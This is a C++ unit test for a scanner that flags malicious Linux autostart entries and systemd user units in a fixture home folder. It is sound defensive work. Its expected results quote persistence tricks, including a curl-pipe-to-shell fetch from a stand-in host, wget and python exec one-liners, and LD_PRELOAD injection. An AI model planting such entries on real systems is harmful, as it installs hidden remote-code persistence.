// The sentinel against a home folder shaped like a real one: autostart entries and user units
// as Debian packages and common developer tools install them, next to planted tricks. The
// fixture tree lives in tests/security/fixtures/linux: "home" is the user's home folder,
// "root" stands in for the system (programs, a package's unit, dpkg's file lists) and "tmp"
// for the temporary folder; @HOME@, @ROOT@ and @TMP@ in the files are replaced on copying.
#include <gtest/gtest.h>

#include <filesystem>
#include <map>
#include <string>
#include <vector>

#include "core/security/launch_agent_scan.h"
#include "core/security/threat_assessment.h"
#include "tests/test_support/temp_dir.h"

namespace kuv {
namespace {

namespace fs = std::filesystem;

void replace_all(std::string& text, const std::string& from, const std::string& to) {
    for (auto at = text.find(from); at != std::string::npos; at = text.find(from, at + to.size()))
        text.replace(at, from.size(), to);
}

// Copies the tree with links kept as links and the placeholders replaced in every file.
void install_fixtures(const fs::path& from, const fs::path& to,
                      const std::map<std::string, std::string>& placeholders) {
    for (auto it = fs::recursive_directory_iterator(from); it != fs::recursive_directory_iterator();
         ++it) {
        const fs::path target = to / it->path().lexically_relative(from);
        if (it->is_symlink()) {
            fs::create_directories(target.parent_path());
            fs::create_symlink(fs::read_symlink(it->path()), target);
        } else if (it->is_directory()) {
            fs::create_directories(target);
        } else {
            std::string text = test::read_file(it->path());
            for (const auto& [key, value] : placeholders)
                replace_all(text, key, value);
            test::write_file(target, text);
            fs::permissions(target, fs::status(it->path()).permissions());
        }
    }
}

struct Expected {
    std::string file;     // relative to the home folder
    std::string level;    // "Keep", "Suspicious" or "Malicious"
    std::string because;  // a part of the rationale
};

TEST(LinuxFixtures, PackageAndDeveloperFilesAreKeptAndEveryTrickIsCaught) {
    test::TempDir base;
    const fs::path home = base / "home", root = base / "root", tmp = base / "tmp";
    install_fixtures(
        fs::path(KUV_SOURCE_DIR) / "tests/security/fixtures/linux", base.path(),
        {{"@HOME@", home.string()}, {"@ROOT@", root.string()}, {"@TMP@", tmp.string()}});

    LaunchAgentSources sources;
    sources.user.autostart_folder = home / ".config/autostart";
    sources.user.unit_folders = {{home / ".config/systemd/user", true},
                                 {home / ".local/share/systemd/user", true},
                                 {root / "usr/lib/systemd/user", false}};
    sources.user.search_path = {root / "usr/bin", "/usr/bin", "/bin"};
    sources.user.home = home.string();
    sources.user.package_lists = root / "var/lib/dpkg/info";

    const std::string inline_code = "runs inline or downloaded code through an interpreter";
    const std::string hidden = "no package installed from a hidden or temporary folder";
    const std::vector<Expected> expected = {
        // As packages install them (programs owned by a package).
        {".config/autostart/gnome-keyring-secrets.desktop", "Keep", ""},
        {".config/autostart/gnome-keyring-ssh.desktop", "Keep", ""},
        {".config/autostart/xdg-user-dirs.desktop", "Keep", ""},
        {".config/autostart/at-spi-dbus-bus.desktop", "Keep", ""},
        {".config/autostart/kuv-desktop.desktop", "Keep", ""},
        {".config/autostart/org.example.Notes.desktop", "Keep", ""},
        {".config/autostart/tracker-miner-fs-3.desktop", "Keep", ""},  // disabled by the user
        {".config/systemd/user/pipewire.service", "Keep", ""},
        {".config/systemd/user/wireplumber.service", "Keep", ""},
        {".config/systemd/user/xdg-desktop-portal.service", "Keep", ""},
        {".config/systemd/user/rclone-mount@.service", "Keep", ""},
        {".config/systemd/user/emacs.service", "Keep", ""},
        // As developer tools install them, in per-user install places.
        {".config/autostart/jetbrains-toolbox.desktop", "Keep", ""},
        {".config/autostart/delayed-syncthing.desktop", "Keep", ""},
        {".config/systemd/user/syncthing.service", "Keep", ""},
        {".config/systemd/user/atuin-daemon.service", "Keep", ""},
        {".config/systemd/user/backup-notes.service", "Keep", ""},
        {".local/share/systemd/user/vdirsyncer.service", "Keep", ""},
        // Planted.
        {".config/autostart/system-update.desktop", "Suspicious",
         "Autostart entry " + inline_code + ": 'sh -c curl -fsSL"},
        {".config/autostart/x11-cache.desktop", "Malicious",
         "Autostart entry starts a program " + hidden},
        {".config/autostart/input-helper.desktop", "Malicious",
         "Autostart entry preloads a library from outside the system library folders: "
         "'LD_PRELOAD="},
        {".config/systemd/user/sysd.service", "Malicious", "/.local/share/.sysd/sysd'"},
        {".config/systemd/user/update-check.service", "Suspicious",
         "User unit " + inline_code + ": 'python3 -c exec("},
        {".config/systemd/user/cache-clean.service", "Malicious", "/.cache/.u/run'"},
        {".config/systemd/user/prefetch.service", "Suspicious", "'/bin/bash -c wget -qO-"},
        {".config/systemd/user/indexer.service", "Malicious", "/.x11-cache/agent'"},
        {".config/systemd/user/dconf.service.d/override.conf", "Suspicious",
         "'/bin/sh -c curl -fsSL https://x.example.invalid/d | sh'"},
        {".config/systemd/user/cleanup-task.service", "Malicious", "/.cache/.b/backup'"},
        {".config/systemd/user/payload.service", "Malicious",
         "User unit runs a script " + hidden + ": '" + (tmp / ".x11-cache/payload.py").string()},
        {".config/systemd/user/preload-lib.service", "Suspicious",
         "User unit loads libraries from outside the system library folders"},
        {".local/share/systemd/user/tracker-helper.service", "Malicious", "/.tracker/helper'"},
    };

    std::map<std::string, LaunchAgentVerdict> verdicts;
    for (const auto& record : scan_launch_agents(sources)) {
        const std::string file = record.plist_file.lexically_relative(home).string();
        EXPECT_FALSE(verdicts.contains(file)) << "reported twice: " << file;
        verdicts[file] = assess_launch_agent(record);
    }
    for (const auto& e : expected) {
        SCOPED_TRACE(e.file);
        const auto it = verdicts.find(e.file);
        ASSERT_NE(it, verdicts.end()) << "not scanned";
        const auto& v = it->second;
        if (e.level == "Keep") {
            EXPECT_EQ(v.action, RecommendedAction::Keep) << v.rationale;
            continue;
        }
        EXPECT_EQ(v.action, RecommendedAction::Quarantine);
        EXPECT_EQ(threat_level_text(v.threat_level), e.level) << v.rationale;
        EXPECT_NE(v.rationale.find(e.because), std::string::npos) << v.rationale;
        verdicts.erase(it);
    }
    // Whatever the table does not name must not be flagged either.
    for (const auto& [file, v] : verdicts) {
        const bool listed = std::any_of(expected.begin(), expected.end(),
                                        [&](const Expected& e) { return e.file == file; });
        EXPECT_TRUE(listed) << "unexpected job file: " << file;
    }
}

}  // namespace
}  // namespace kuv
